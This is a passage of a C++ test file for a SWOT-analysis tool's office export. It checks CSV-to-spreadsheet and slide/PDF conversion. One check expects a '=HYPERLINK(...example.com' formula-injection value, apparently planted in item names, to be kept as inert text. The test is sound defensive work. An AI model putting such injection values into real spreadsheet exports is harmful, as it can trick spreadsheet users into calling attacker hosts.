    for (qsizetype i = 0; i < names.size(); ++i)
        project->Items[static_cast<std::size_t>(i)]->Name = names[i];
    const QString csv = folder.filePath("factors.csv");
    WriteFileAtomically(csv, FactorsCsv(*project));

    const QString sheet = folder.filePath("factors.ods");
    ConvertDocument(csv, sheet, "calc8");
    const QString content = QString::fromUtf8(ZipEntry(sheet, "content.xml"));
    EXPECT_FALSE(content.contains("table:formula")) << "a name became a formula";
    EXPECT_TRUE(content.contains("&apos;=HYPERLINK(&quot;http://example.com/"));

    const QString again = folder.filePath("again.csv");
    ConvertDocument(sheet, again, "Text - txt - csv (StarCalc)");
    QFile saved(again);
    ASSERT_TRUE(saved.open(QIODevice::ReadOnly));
    const auto factors = ReadFactorsCsv(saved.readAll());
    ASSERT_EQ(factors.size(), project->Items.size());
    for (std::size_t i = 0; i < factors.size(); ++i)
        EXPECT_EQ(factors[i]->Name.toStdString(), project->Items[i]->Name.toStdString())
            << "row " << i + 2;
}

namespace {

// What the independent reader finds in a PowerPoint file.
QJsonObject ReadPptx(const QString& path) {
    QProcess node;
    node.start("node", {QStringLiteral(MEROVAN_PPTX_READER), path});
    EXPECT_TRUE(node.waitForFinished(60000));
    EXPECT_EQ(node.exitCode(), 0) << node.readAllStandardError().toStdString();
    return QJsonDocument::fromJson(node.readAllStandardOutput()).object();
}

QSizeF PdfPageSize(const QString& path) {
    QProcess pdfinfo;
    pdfinfo.start("pdfinfo", {path});
    EXPECT_TRUE(pdfinfo.waitForFinished(30000));
    const auto size = QRegularExpression(R"(Page size:\s+([\d.]+) x ([\d.]+) pts)")
                          .match(QString::fromUtf8(pdfinfo.readAllStandardOutput()));
    return {size.captured(1).toDouble(), size.captured(2).toDouble()};
}

QString WithoutBlanks(QString text) {
    return text.remove(QRegularExpression(R"(\s)"));
}

} // namespace

// The slides of both examples and of a crowded analysis, as PowerPoint and
// PDF from one call: sixteen by nine, the title first, every factor and
// conclusion named, nothing printed off a page, and the PowerPoint file read
// alike by an independent reader, the notes included, and by the suite's
// Impress, which opens it.
TEST(OfficeConversion, SlidesOfTheExamplesAndOfACrowdedAnalysis) {
    QTemporaryDir folder;
    const QString crowded = folder.filePath("crowded.swot");
    WriteProject(*CrowdedProject(), crowded);
    for (const QString& path :
         {ProgramFolder() + "templates/Family bakery - online sales.swot",
          ProgramFolder() + "templates/Town library - renewal.swot", crowded}) {
        SCOPED_TRACE(path.toStdString());
        const auto project = ReadProject(path);
        const QString pptx = folder.filePath("slides.pptx");
        const QString pdf = folder.filePath("slides.pdf");
        QProcess merovan;
        merovan.start(QStringLiteral(MEROVAN_PROGRAM),
                      {"--slides", path, pptx, "--slides", path, pdf});
        ASSERT_TRUE(merovan.waitForFinished(300000));
        ASSERT_EQ(merovan.exitCode(), 0) << merovan.readAllStandardError().toStdString();

        QStringList names{project->Title};
        for (const auto& item : project->Items)
            names << item->Name;
        for (const auto& guideline : project->Guidelines)
            names << guideline->Name;

        const QSizeF page = PdfPageSize(pdf);
        EXPECT_NEAR(page.width() / page.height(), 16.0 / 9.0, 0.001);
        const auto pages = PdfWords(pdf);
        for (std::size_t p = 0; p < pages.size(); ++p)
            for (const TPrintedWord& word : pages[p])
                EXPECT_TRUE(
                    QRectF(QPointF(), page).adjusted(-0.5, -0.5, 0.5, 0.5).contains(word.Box))
                    << "page " << p + 1 << ": " << word.Text.toStdString();
        const QString printed = WithoutBlanks(PdfText(pdf));
        EXPECT_TRUE(printed.startsWith(WithoutBlanks(project->Title)));
        for (const QString& name : names)
            EXPECT_TRUE(printed.contains(WithoutBlanks(name))) << name.toStdString();

        const QJsonObject read = ReadPptx(pptx);
        EXPECT_EQ(read["size"].toObject()["width"].toDouble(), 960);
        EXPECT_EQ(read["size"].toObject()["height"].toDouble(), 540);
        const QJsonArray slides = read["slides"].toArray();
        EXPECT_EQ(static_cast<std::size_t>(slides.size()), pages.size());
        QString texts;
        QString notes;
        for (const QJsonValue& slide : slides) {
            for (const char* kind : {"texts", "pictures"})
                for (const QJsonValue& shape : slide[kind].toArray()) {
                    const QRectF place(shape["left"].toDouble(), shape["top"].toDouble(),
                                       shape["width"].toDouble(), shape["height"].toDouble());
                    EXPECT_TRUE(
                        QRectF(0, 0, 960, 540).adjusted(-0.5, -0.5, 0.5, 0.5).contains(place))
                        << shape["text"].toString().left(60).toStdString();
                    texts += shape["text"].toString();
                }
            notes += slide["notes"].toString();
        }
        EXPECT_EQ(slides.first()["texts"].toArray().first()["text"].toString(), project->Title);
        for (const QString& name : names)
            EXPECT_TRUE(WithoutBlanks(texts).contains(WithoutBlanks(name))) << name.toStdString();
        for (const auto& item : project->Items) {
            if (!item->Comments.isEmpty()) {
                EXPECT_TRUE(notes.contains(item->Name + ": ")) << item->Name.toStdString();
            }
        }

        const QString again = folder.filePath("again.pdf");
        ConvertDocument(pptx, again, "impress_pdf_Export");
        EXPECT_EQ(PdfWords(again).size(), pages.size());
    }
}
